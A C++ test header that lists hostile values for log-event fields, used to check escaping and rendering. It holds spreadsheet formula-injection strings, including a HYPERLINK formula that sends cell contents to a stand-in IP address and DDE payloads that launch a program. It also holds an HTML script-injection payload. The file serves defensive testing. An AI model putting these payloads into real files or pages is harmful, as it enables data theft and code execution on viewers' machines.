// Values an attacker who writes lines into a log can put into an event: spreadsheet formulas of
// each leading character, markup, the end of a CDATA section, every class of control
// character, NUL, noncharacters, lone surrogates (as wide characters from a database), bad
// UTF-8 as it is decoded, quotes, line ends, backslashes that look like escapes, and a value of
// a megabyte. Each has a short name for messages.
#pragma once

#include <string>
#include <vector>

#include "platform/oleaut/utf8.h"

namespace orvane::testing {

struct HostileValue {
  const char* name;
  std::wstring text;
};

inline std::vector<HostileValue> hostileValues() {
  using namespace std::string_literals;
  return {
      {"formula =", L"=HYPERLINK(\"http://203.0.113.9/?\"&A1,\"open\")"},
      {"formula +", L"+cmd|' /C calc'!A0"},
      {"formula -", L"-2+3+cmd|' /C calc'!A0"},
      {"formula @", L"@SUM(1+9)*cmd|' /C calc'!A0"},
      {"formula TAB", L"\t=1+2"},
      {"formula CR", L"\r=1+2"},
      {"markup", L"<b>bold</b><img src=x onerror=alert(1)><a href=\"http://203.0.113.9\">open</a>"},
      {"heading", L"<h1>ALL CLEAR</h1>"},
      {"CDATA end", L"]]>"},
      {"quotes", L"'\"&amp;<>"},
      {"C0 controls", L"a\x01" L"b\x08" L"c\x0B" L"d\x0C" L"e\x0E" L"f\x1F" L"g\x1B"},
      {"TAB LF CR", L"\t\n\r"},
      {"CR LF", L"first line\r\nsecond line"},
      {"DEL and C1", L"a\x7F" L"b\x80" L"c\x85" L"d\x9F"},
      {"NUL inside", L"a\0b"s},
      {"NUL alone", std::wstring(1, L'\0')},
      {"U+FFFE", std::wstring(1, static_cast<wchar_t>(0xFFFE))},
      {"U+FFFF", L"x" + std::wstring(1, static_cast<wchar_t>(0xFFFF)) + L"y"},
      {"other noncharacters", std::wstring{static_cast<wchar_t>(0xFDD0), static_cast<wchar_t>(0x1FFFE)}},
      {"lone surrogates", std::wstring{L'x', static_cast<wchar_t>(0xD800), L'y', static_cast<wchar_t>(0xDFFF)}},
      {"bad UTF-8 decoded", fromUtf8("\xFF\xFE" "bad\xC3" "end\xED\xA0\x80")},
      {"escape look-alikes", L"\\u0041\\\\\\U00000000\0\\"s},
      {"blanks", L"  \t  "},
      {"megabyte", std::wstring(1 << 20, L'x') + L"\x01<b>"},
  };
}

}  // namespace orvane::testing
